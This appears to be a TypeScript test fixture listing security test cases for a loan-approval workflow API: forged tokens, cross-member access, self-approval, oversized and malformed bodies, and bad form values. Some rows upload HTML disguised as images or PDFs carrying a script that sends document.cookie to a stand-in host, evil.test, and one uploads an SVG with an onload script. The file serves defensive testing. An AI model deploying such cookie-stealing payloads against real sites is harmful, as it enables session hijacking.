import { VOICE_LIMIT } from '../../workflow/voice.ts';
import type { AttackRow } from './table.ts';

/** Seeded documents the rows aim at. */
export const SEEDED = {
  /** 张三's loan under approval; 李四 decides both its nodes */
  loanApproving: 'JK20261228001',
  loanDraft: 'JK20261201001',
  loanRefused: 'JK20261202001',
  loanPassed: 'JK20261203001',
} as const;

const BOUNDARY = 'x-attack-boundary';
const HTML = Buffer.from('<html><body><script>document.location="http://evil.test/?"+document.cookie</script></body></html>');
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');

/** What every document type meets alike: tokens, other members, bodies, uploads, texts, sign-in. */
export const COMMON_ATTACKS: AttackRow[] = [
  { name: 'no token', as: 'none', url: '/biz/profile/member?', status: 401 },
  { name: 'a forged token', as: 'forged', url: '/biz/profile/member?', status: 401 },
  { name: 'a user token where a business token is needed', as: 'zhang-user', url: '/biz/profile/member?', status: 401 },
  { name: "another member's document", as: 'wang', url: (w) => `/biz/workflow/biz/${w.idOf(SEEDED.loanApproving)}`, status: 403 },
  { name: "another member's actions", as: 'wang', url: (w) => `/biz/workflow/action?bid=${w.idOf(SEEDED.loanApproving)}`, status: 403 },
  {
    name: "approving another member's document",
    as: 'wang',
    url: '/biz/workflow/approve',
    fields: async (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: await w.offered('li', w.idOf(SEEDED.loanApproving)), opinion: '' }),
    status: 403,
  },
  {
    name: 'the applicant approving their own document',
    as: 'zhang',
    url: '/biz/workflow/approve',
    fields: async (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: await w.offered('li', w.idOf(SEEDED.loanApproving)), opinion: '' }),
    status: 403,
  },
  {
    name: 'an approval opinion of 900,000 characters',
    as: 'li',
    url: '/biz/workflow/approve',
    fields: async (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: await w.offered('li', w.idOf(SEEDED.loanApproving)), opinion: 'x'.repeat(900_000) }),
    info: '审批意见不能超过2000个字',
  },
  {
    name: 'a field past the size of a form field',
    as: 'li',
    url: '/biz/workflow/approve',
    fields: (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: '0', opinion: '意'.repeat(400_000) }),
    status: 413,
  },
  {
    name: 'an approval opinion over the limit',
    as: 'li',
    url: '/biz/workflow/approve',
    fields: async (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: await w.offered('li', w.idOf(SEEDED.loanApproving)), opinion: 'x'.repeat(2001) }),
    info: '审批意见不能超过2000个字',
  },
  {
    name: 'an approval whose voice note passes what one request may carry',
    as: 'li',
    url: '/biz/workflow/approve',
    fields: (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: '0', opinion: '' }),
    files: [['voice_opinion', 'voice_opinion.aac', Buffer.alloc(VOICE_LIMIT + 1, 0xff)]],
    status: 413,
    info: '上传的内容太大',
  },
  {
    // the right to act is decided before a file is taken, so the document comes first
    name: 'an approval whose voice note comes before the document it decides',
    as: 'li',
    url: '/biz/workflow/approve',
    raw: (w) => ({
      contentType: `multipart/form-data; boundary=${BOUNDARY}`,
      payload:
        `--${BOUNDARY}\r\nContent-Disposition: form-data; name="voice_opinion"; filename="voice_opinion.aac"\r\nContent-Type: application/octet-stream\r\n\r\n\xff\xf1\x50\r\n` +
        `--${BOUNDARY}\r\nContent-Disposition: form-data; name="bid"\r\n\r\n${w.idOf(SEEDED.loanApproving)}\r\n--${BOUNDARY}--\r\n`,
    }),
    status: 404,
    info: '单据不存在',
  },
  { name: 'an action id of no node', as: 'li', url: '/biz/workflow/approve', fields: (w) => ({ bid: String(w.idOf(SEEDED.loanApproving)), aid: '1', opinion: '' }), info: '请选择审批结论' },
  { name: 'withdrawing with a reason too long', as: 'zhang', url: `/biz/biz/cancel/${SEEDED.loanApproving}`, fields: { recover_note: 'x'.repeat(501) }, info: '撤销原因不能超过500个字' },
  { name: "withdrawing another member's document", as: 'wang', url: `/biz/biz/cancel/${SEEDED.loanApproving}`, fields: { recover_note: '撤' }, status: 403 },
  { name: 'a multipart body without a boundary', as: 'zhang', url: '/biz/borrowing/draft', raw: { contentType: 'multipart/form-data', payload: 'category=1' }, status: 400 },
  {
    name: 'a truncated multipart body',
    as: 'zhang',
    url: '/biz/borrowing/draft',
    raw: { contentType: `multipart/form-data; boundary=${BOUNDARY}`, payload: `--${BOUNDARY}\r\nContent-Disposition: form-data; name="category"\r\n\r\n1` },
    status: 400,
  },
  {
    name: 'a multipart part without a name',
    as: 'li',
    url: '/biz/workflow/approve',
    raw: { contentType: `multipart/form-data; boundary=${BOUNDARY}`, payload: `--${BOUNDARY}\r\nContent-Type: text/plain\r\n\r\nx\r\n--${BOUNDARY}` },
    status: 400,
  },
  { name: 'a JSON body that is not JSON', as: 'zhang', url: '/biz/workflow/show', raw: { contentType: 'application/json', payload: '{"workflowCode":' }, status: 400 },
  { name: 'HTML bytes sent as a picture', as: 'zhang', url: '/biz/upload/local', files: [['uploadfile', 'evil.png', HTML]], info: '文件内容与类型不符' },
  { name: 'an SVG with a script sent as a picture', as: 'zhang', url: '/biz/upload/local', files: [['uploadfile', 'a.jpg', SVG]], info: '文件内容与类型不符' },
  { name: 'HTML bytes sent as a PDF', as: 'zhang', url: '/biz/upload/local', files: [['uploadfile', 'invoice.pdf', HTML]], info: '文件内容与类型不符' },
  { name: 'HTML bytes as a profile photo', as: 'zhang', url: '/biz/upload/head', files: [['uploadfile', 'image.jpg', HTML]], info: '照片格式不支持' },
  { name: "deleting another member's upload", as: 'wang', url: '/biz/biz/attachment/delete', fields: async (w) => ({ id: String(await w.upload('zhang')) }), status: 403 },
  { name: 'a bank card number of letters', as: 'zhang', url: '/biz/profile/bank-cards', fields: { card_owner: '张三', card_no: 'abcdefghijklmnop', bank_name: '工商银行', is_default: 'false' }, info: '请填写正确的银行卡号' },
  { name: 'a bank card number too short', as: 'zhang', url: '/biz/profile/bank-cards', fields: { card_owner: '张三', card_no: '62220202', bank_name: '工商银行', is_default: 'false' }, info: '请填写正确的银行卡号' },
  { name: 'a bank card number too long', as: 'zhang', url: '/biz/profile/bank-cards', fields: { card_owner: '张三', card_no: '6'.repeat(20), bank_name: '工商银行', is_default: 'false' }, info: '请填写正确的银行卡号' },
  { name: 'a new password of blanks', as: 'wang', url: '/biz//profile/member/password', fields: { old: 'whatever', password: '        ' }, info: '新密码不能为空' },
  { name: 'a reset to a password of blanks', as: 'none', url: '/auth/password', fields: { mobile: '13800000003', password: '      ', validate_code: '123456', validate_id: 'x' }, info: '密码不少于6位，且由字母和数字组成' },
];
